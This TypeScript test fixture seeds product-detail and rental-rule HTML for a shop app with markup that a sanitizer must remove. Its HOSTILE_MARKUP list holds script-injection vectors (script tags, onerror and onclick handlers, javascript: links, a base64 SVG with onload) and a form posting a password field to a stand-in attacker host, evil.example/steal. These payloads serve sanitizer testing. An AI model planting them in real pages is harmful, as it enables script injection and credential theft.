/*
 * Merchant rich text of the product area: product details, rental and compensation rules and the
 * order-time description of snapshots. Merchants paste what their editors give them, so the
 * seeded texts carry formatting and tables next to markup that must never run or load: scripts,
 * event attributes, `javascript:` and `data:` addresses, frames, forms, styles and http pictures.
 * Each hostile part would set `window.__hostileRan` if it ran.
 */

/** A picture of the sandbox's file host, as merchants' editors write them (https). */
const FILE_HOST = 'https://files.zolvo.test'

export function richPicture(name: string, width: number, height: number, label: string): string {
  return `${FILE_HOST}/pic/${name}.svg?w=${width}&h=${height}&label=${encodeURIComponent(label)}&v=1`
}

/** Markup that must be gone after sanitising; the texts around it stay. */
export const HOSTILE_MARKUP = [
  '<script>window.__hostileRan = "script"</script>',
  '<img src="x-missing" onerror="window.__hostileRan = \'onerror\'">',
  '<a href="javascript:window.__hostileRan=\'link\'">点我查看优惠</a>',
  '<iframe src="https://evil.example/frame.html" width="300" height="200"></iframe>',
  '<img src="http://plain.example/tracker.png" width="10" height="10">',
  '<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0id2luZG93Ll9faG9zdGlsZVJhbj0xIi8+">',
  '<style>body { display: none }</style>',
  '<form action="https://evil.example/steal"><input name="pwd" value="1"><button>提交</button></form>',
  '<object data="https://evil.example/x.swf"></object>',
  '<div onclick="window.__hostileRan = \'click\'" style="position:fixed;inset:0;z-index:9999">商品参数</div>',
  '<svg><script>window.__hostileRan = "svg"</script></svg>',
] as const

/** The product details every product answers: formatting, a table, pictures, then the hostile parts. */
export function productDetailHtml(productName: string, seedName: string): string {
  return [
    `<h3>${escapeText(productName)}</h3>`,
    '<p><strong>全新正品</strong>，支持<em>七天无理由</em>退换，<u>顺丰包邮</u>。</p>',
    '<table><thead><tr><th>参数</th><th>规格</th></tr></thead>',
    '<tbody><tr><td>颜色</td><td>星空黑 / 月光银</td></tr><tr><td>包装</td><td>主机 × 1，充电器 × 1</td></tr></tbody></table>',
    `<p><img src="${richPicture(`${seedName}-detail-1`, 750, 500, '详情图 1')}" width="750" height="500" alt="详情图 1"></p>`,
    ...HOSTILE_MARKUP,
    `<p><img src="${richPicture(`${seedName}-detail-2`, 750, 400, '详情图 2')}" width="750" height="400" alt="详情图 2"></p>`,
    '<ul><li>租期内免费维修</li><li>到期可续租、归还或买断</li></ul>',
  ].join('')
}

export const RENT_RULE_HTML = [
  '<p><strong>租赁规则</strong></p>',
  '<ol><li>起租日以签收日次日计算。</li><li>到期前 3 天可申请续租。</li></ol>',
  '<a href="javascript:window.__hostileRan=\'rule\'">了解更多</a>',
].join('')

export const COMPENSATE_RULE_HTML = [
  '<p><strong>赔偿规则</strong></p>',
  '<table><tr><th>损坏程度</th><th>赔偿</th></tr><tr><td>轻微划痕</td><td>免赔</td></tr><tr><td>屏幕破损</td><td>按维修价</td></tr></table>',
  '<img src="x" onerror="window.__hostileRan=\'rule-img\'">',
].join('')

function escapeText(text: string): string {
  return text.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`)
}
